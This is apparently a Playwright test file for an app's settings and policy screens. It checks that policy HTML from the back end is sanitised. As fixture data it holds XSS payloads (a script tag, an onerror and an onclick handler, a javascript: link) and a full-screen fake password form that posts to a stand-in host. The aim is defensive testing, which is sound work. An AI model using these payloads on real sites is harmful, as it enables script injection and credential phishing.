/*
 * Opens the profile tab as a signed-in customer and checks the settings screen and the policy
 * pages reached from it. Back-end state and configuration are changed before openProfileTab,
 * because the app reads them once the page loads. The policy tests feed hostile markup through the
 * configuration and then look at the resulting document, the computed styles and a marker on
 * `window`, to see what survived the clean-up of the text.
 */
import type { Page } from '@playwright/test';
import { test, expect, seedSignedIn, MARIANA, type Backend } from './fixtures';

// A signed-in customer with a saved address has let the app read the location.
test.use({ permissions: ['geolocation'], geolocation: { latitude: -23.5614, longitude: -46.6559 } });

async function openProfileTab(page: Page, backend: Backend) {
  await seedSignedIn(page, backend);
  await page.goto('/');
  await page.getByRole('tab', { name: 'Perfil' }).click();
}

/**
 * Lookups go through the topmost screen, so a match in a screen lying beneath it does not count.
 */
const top = (page: Page) => page.locator('.screen--top');

test.describe('settings', () => {
  // `as const` keeps the pairs as tuples of literal types, so `via` is 'otp' or 'manual' and not
  // just any string.
  for (const [via, label] of [
    ['otp', 'Criar senha'],
    ['manual', 'Alterar senha'],
  ] as const) {
    test(`a customer who signs in by ${via} sees "${label}"`, async ({ page, backend }) => {
      // Changed before the page opens, so the profile that the app fetches already carries the
      // sign-in method. The seeded customer must exist under this id.
      backend.raw.state.customers.get(MARIANA)!.logged_in_via = via;
      await openProfileTab(page, backend);
      await page.getByRole('button', { name: 'Configurações' }).click();
      await expect(top(page).getByRole('button', { name: label })).toBeVisible();
      await expect(top(page).getByRole('button', { name: /Idioma/ })).toContainText('Português');
    });
  }

  test('the theme switch changes the theme at once and is kept', async ({ page, backend }) => {
    await openProfileTab(page, backend);
    await page.getByRole('button', { name: 'Configurações' }).click();
    const toggle = top(page).getByRole('switch', { name: 'Tema escuro' });
    await expect(toggle).toHaveAttribute('aria-checked', 'false');
    await toggle.click();
    await expect(page.locator('html')).toHaveAttribute('data-theme', 'dark');
    // Storage holds text, so the switched-on theme is the string 'true' and not a boolean.
    expect(await page.evaluate(() => localStorage.getItem('zumeko.theme'))).toBe('true');
    // Leaving the screen and opening it again shows that the switch follows the kept choice and
    // not just the click.
    await page.goBack();
    await page.getByRole('button', { name: 'Configurações' }).click();
    await expect(top(page).getByRole('switch', { name: 'Tema escuro' })).toHaveAttribute('aria-checked', 'true');
  });
});

test.describe('policy pages', () => {
  test('show the page text without running its scripts or handlers', async ({ page, backend, cspViolations }) => {
    // Three ways to run code are planted: a script element, an image that fails to load, and a
    // click handler. Each writes its own name to `window.__ran`, so a failing check tells which
    // one ran.
    backend.config({
      privacy_policy: {
        image: '',
        short_description: '<strong>Resumo da política</strong>',
        long_description:
          '<p>Tratamos seus dados com cuidado.</p><script>window.__ran = "script"</script>' +
          '<img src="nada.png" onerror="window.__ran = \'onerror\'"><p onclick="window.__ran = \'click\'">Fim</p>',
      },
    });
    await openProfileTab(page, backend);
    await page.getByRole('button', { name: 'Política de privacidade' }).click();
    const screen = top(page);
    await expect(screen.getByRole('heading', { name: 'Política de privacidade' })).toBeVisible();
    await expect(screen.locator('article')).toContainText('Resumo da política');
    await expect(screen.locator('article')).toContainText('Tratamos seus dados com cuidado.');
    // The click would fire the planted `onclick` if the attribute had survived.
    await screen.getByText('Fim').click();
    // The broken image reports its error some time after it is inserted, so an `onerror` needs a
    // moment in which to run before the marker is read.
    await page.waitForTimeout(300);
    expect(await page.evaluate(() => (window as { __ran?: string }).__ran)).toBeUndefined();
    await expect(screen.locator('article script, article [onerror], article [onclick]')).toHaveCount(0);
    // Parsing the text for the sanitiser already meets the policy, which refuses its handlers.
    expect(cspViolations.splice(0).filter((v) => !v.startsWith('script-src-attr refused inline'))).toEqual([]);
  });

  test('a page cannot cover the app, take input or restyle it; its links open outside the app', async ({ page, backend }) => {
    // The heading takes the id `app`, which the app's own document already uses, to test for a
    // clash of ids.
    backend.config({
      privacy_policy: {
        image: '',
        short_description: '<h2 id="app">Resumo</h2>',
        long_description:
          // A full-screen layer in the app's own splash class, holding a password form.
          '<div class="boot-splash" style="position:fixed;inset:0;z-index:99999;background:rgb(255, 255, 255)">' +
          '<form action="https://coleta.example/senha" method="post"><p>Confirme sua senha</p>' +
          '<input type="password" name="senha"><button>Confirmar</button></form></div>' +
          '<style>.policy__back{display:none}</style><dialog open>Janela</dialog>' +
          '<p style="position:absolute;top:0;left:0;transform:translateY(-300px);color:rgb(200, 0, 0)">Texto em vermelho</p>' +
          '<p><a href="/termos-completos">Termos completos</a> <a href="javascript:alert(1)">Perigo</a></p>',
      },
    });
    await openProfileTab(page, backend);
    await page.getByRole('button', { name: 'Política de privacidade' }).click();
    const screen = top(page);
    const article = screen.locator('article');
    await expect(article).toContainText('Confirme sua senha');
    // Searched inside `.policy__html` because `[class]` would otherwise also match elements that
    // the app itself puts in the article.
    await expect(article.locator('.policy__html').locator('form, input, button, style, dialog, [class], [popover]')).toHaveCount(0);
    // The back button is what lies under its own centre, not the page's layer.
    const back = screen.getByRole('button', { name: 'Voltar' });
    // boundingBox gives null for an element that is not visible, so the button has to be showing
    // here.
    const box = (await back.boundingBox())!;
    // elementFromPoint returns the uppermost element at a point. For a button at (10, 20)
    // measuring 40 by 40 the point is (30, 40). `closest` accepts a hit on an icon inside the
    // button, while a layer covering it would give an element outside `.policy__back` and so
    // false.
    expect(
      await page.evaluate(
        ([x, y]) => !!document.elementFromPoint(x, y)?.closest('.policy__back'),
        [box.x + box.width / 2, box.y + box.height / 2],
      ),
    ).toBe(true);
    // Harmless styling is kept while placement is dropped: the colour stays as written, but the
    // absolute position and the shift by -300px fall back to the defaults.
    const red = article.getByText('Texto em vermelho');
    expect(await red.evaluate((e) => [getComputedStyle(e).position, getComputedStyle(e).transform, getComputedStyle(e).color])).toEqual([
      'static',
      'none',
      'rgb(200, 0, 0)',
    ]);
    // The text's ids never match the app's own.
    expect(await page.evaluate(() => document.querySelectorAll('#app').length)).toBe(1);
    // The prefix turns `app` into `user-content-app`, which is why `#app` still finds a single
    // element.
    await expect(article.getByRole('heading', { name: 'Resumo' })).toHaveAttribute('id', 'user-content-app');
    // The pattern asks for at least one character, so this passes when `href` is gone or empty.
    // The element is found by text because an anchor without `href` does not have the link role.
    await expect(article.getByText('Perigo')).not.toHaveAttribute('href', /./);

    const link = article.getByRole('link', { name: 'Termos completos' });
    // The relative address is resolved against the back-end that supplied the text, not against
    // the address of the app.
    await expect(link).toHaveAttribute('href', `${backend.url}/termos-completos`);
    // Waiting for the popup starts before the click; the other way round, the event could fire
    // before anyone listens.
    const [popup] = await Promise.all([page.waitForEvent('popup'), link.click()]);
    expect(popup.url()).toBe(`${backend.url}/termos-completos`);
    await popup.close();
    // The link opened in a page of its own, so the app is still on the policy screen and its back
    // button must still work.
    await expect(top(page)).toHaveAttribute('data-screen', 'PolicyScreen');
    await back.click();
    await expect(top(page)).toHaveAttribute('data-screen', 'DashboardScreen');
  });

  test('a page missing from the configuration shows its title, the placeholder picture and an empty body', async ({ page, backend }) => {
    // Null stands for a page that the configuration lacks; the title must then come from the app
    // itself.
    backend.config({ legal: null });
    await openProfileTab(page, backend);
    await page.getByRole('button', { name: 'Informações legais' }).click();
    const screen = top(page);
    await expect(screen.getByRole('heading', { name: 'Informações legais' })).toBeVisible();
    await expect(screen.locator('article')).toHaveText('');
    // The pattern matches anywhere in the address, so a bundled file name with an added suffix
    // still passes.
    await expect(screen.locator('.policy__picture')).toHaveAttribute('src', /placeholder/);
    await screen.getByRole('button', { name: 'Voltar' }).click();
    await expect(top(page)).toHaveAttribute('data-screen', 'DashboardScreen');
  });
});
